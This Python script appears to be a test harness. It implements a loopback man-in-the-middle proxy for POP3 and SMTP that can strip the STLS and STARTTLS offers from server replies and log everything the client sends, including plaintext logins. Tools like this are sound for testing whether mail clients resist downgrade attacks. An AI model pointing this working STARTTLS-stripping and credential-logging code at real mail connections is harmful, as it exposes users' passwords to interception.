#!/usr/bin/env python3
"""A man in the middle for POP3 or SMTP on loopback: relays every connection to the upstream
port. While the file "strip" exists in the folder, a new connection has the STLS line (POP3
CAPA) and the STARTTLS line (SMTP EHLO) removed from the server's answers, what an attacker
does to keep the login in plain text, and every line the client sends appended to
"client.log"; otherwise the bytes pass untouched, TLS included.

Usage: stls_stripper.py UPSTREAM_PORT FOLDER; prints "listening PORT" once it accepts."""

import os
import socket
import sys
import threading

HOST = "127.0.0.1"


def close_both(*sockets):
    for s in sockets:
        try:
            s.shutdown(socket.SHUT_RDWR)
        except OSError:
            pass


def relay_bytes(source, target):
    try:
        while True:
            data = source.recv(65536)
            if not data:
                break
            target.sendall(data)
    except OSError:
        pass
    finally:
        close_both(source, target)


def relay_lines(source, target, keep):
    buffered = b""
    try:
        while True:
            data = source.recv(65536)
            if not data:
                break
            buffered += data
            while b"\r\n" in buffered:
                line, buffered = buffered.split(b"\r\n", 1)
                if keep(line):
                    target.sendall(line + b"\r\n")
    except OSError:
        pass
    finally:
        close_both(source, target)


def offers_no_tls(line):
    """Whether the server's line stays: not the one that offers TLS."""
    word = line.strip().upper()
    return word != b"STLS" and word[4:] != b"STARTTLS"


def serve(client, upstream_port, folder):
    upstream = socket.create_connection((HOST, upstream_port))
    if not os.path.exists(os.path.join(folder, "strip")):
        threading.Thread(target=relay_bytes, args=(upstream, client), daemon=True).start()
        relay_bytes(client, upstream)
        return
    log_path = os.path.join(folder, "client.log")

    def note(line):
        with open(log_path, "ab") as log:
            log.write(line + b"\n")
        return True

    threading.Thread(target=relay_lines, args=(upstream, client, offers_no_tls), daemon=True).start()
    relay_lines(client, upstream, note)


def main():
    upstream_port = int(sys.argv[1])
    folder = sys.argv[2]
    listener = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listener.bind((HOST, 0))
    listener.listen(16)
    print("listening", listener.getsockname()[1], flush=True)
    while True:
        client, _ = listener.accept()
        threading.Thread(target=serve, args=(client, upstream_port, folder), daemon=True).start()


if __name__ == "__main__":
    main()
